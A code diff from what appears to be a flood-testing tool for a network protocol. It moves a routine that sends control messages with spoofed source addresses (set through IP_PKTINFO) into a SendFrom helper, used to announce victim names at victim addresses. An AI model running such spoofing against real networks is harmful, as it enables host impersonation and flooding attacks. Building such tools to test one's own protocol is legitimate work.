@@ -42,6 +42,7 @@
 
 #include "crypto/crypt.h"
 #include "net/packet.h"
+#include "send_from.h"
 
 namespace {
 
@@ -235,33 +236,13 @@ int main(int argc, char **argv) {
     int one = 1;
     setsockopt(sock, IPPROTO_IP, IP_PKTINFO, &one, sizeof one); /* to tell victims apart */
 
-    /* One message from `from` (the flood's port) to the target. */
-    auto sendFrom = [&](const Blob &b, uint32_t from) {
-        iovec v = {(void *)b.data, b.len};
-        uint8_t c[CMSG_SPACE(sizeof(in_pktinfo))] = {};
-        msghdr m{};
-        m.msg_name = &o.target;
-        m.msg_namelen = sizeof o.target;
-        m.msg_iov = &v;
-        m.msg_iovlen = 1;
-        m.msg_control = c;
-        m.msg_controllen = sizeof c;
-        cmsghdr *h = CMSG_FIRSTHDR(&m);
-        h->cmsg_level = IPPROTO_IP;
-        h->cmsg_type = IP_PKTINFO;
-        h->cmsg_len = CMSG_LEN(sizeof(in_pktinfo));
-        in_pktinfo info{};
-        info.ipi_spec_dst.s_addr = htonl(from);
-        memcpy(CMSG_DATA(h), &info, sizeof info);
-        sendmsg(sock, &m, 0);
-    };
     /* The attacker registers each victim's name at the victim's address. */
     if (o.victims) {
         for (int t : kControlTypes)
             for (unsigned i = 0; i < o.victims; i++) {
                 Blob b;
                 ckFloodControl(b, CTRL_ANNOUNCE, ckFloodVictimName(t, i), rng);
-                sendFrom(b, ckFloodVictim(t, i));
+                SendFrom(sock, b.data, b.len, ckFloodVictim(t, i), o.target);
             }
         timespec settle = {0, 200 * 1000 * 1000};
         nanosleep(&settle, nullptr);
